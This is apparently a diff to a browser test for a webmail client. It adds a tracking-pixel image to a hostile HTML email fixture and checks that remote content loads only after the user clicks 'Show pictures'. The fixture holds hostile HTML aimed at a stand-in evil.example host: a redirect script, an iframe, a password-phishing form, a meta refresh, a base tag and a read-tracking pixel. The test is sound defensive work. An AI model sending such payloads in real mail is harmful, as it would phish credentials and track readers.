@@ -69,7 +69,7 @@ function receive({ backend: { store } }: App, subject: string, html: string) {
   store.database.transaction(() => putEmail(email, put))
 }
 
-const hostile = `<p>Salam! <a href="https://evil.example/" target="_top">Read more</a></p>
+const hostile = `<p>Salam!<img src="https://evil.example/read.gif"> <a href="https://evil.example/" target="_top">Read more</a></p>
   <script>top.location = 'https://evil.example/'</script><iframe src="https://evil.example/"></iframe>
   <form action="https://evil.example/"><input name="password"><button>Sign in</button></form>
   <meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">`
@@ -80,6 +80,11 @@ test('a mail that has just come can be read but does nothing; its answer waits w
   const page = await app.signIn('demo')
   await page.goto('/inbox')
   await expect(page.getByRole('heading', { name: 'Inbox (2)' })).toBeVisible()
+  const asked: string[] = []
+  await page.route('https://evil.example/**', route => {
+    asked.push(new URL(route.request().url()).pathname)
+    return route.fulfill({ status: 404 })
+  })
   receive(app, 'Təcili', hostile)
   await expect(page.getByRole('heading', { name: 'Inbox (3)' })).toBeVisible()
   await page.getByRole('link', { name: 'Təcili' }).click()
@@ -88,6 +93,9 @@ test('a mail that has just come can be read but does nothing; its answer waits w
   await expect(letter.getByRole('button')).toHaveCount(0)
   expect(new URL(page.url()).pathname).toBe('/inbox')
   await expect(page).toHaveTitle(/Təcili/)
+  // Its sender learns that it was read only from whoever wants to see his pictures.
+  await page.getByRole('button', { name: 'Show pictures' }).click()
+  await expect.poll(() => asked).toEqual(['/read.gif'])
 
   await page.getByRole('button', { name: 'Reply', exact: true }).click()
   await expect(page.getByText(hecer.address)).toBeVisible()
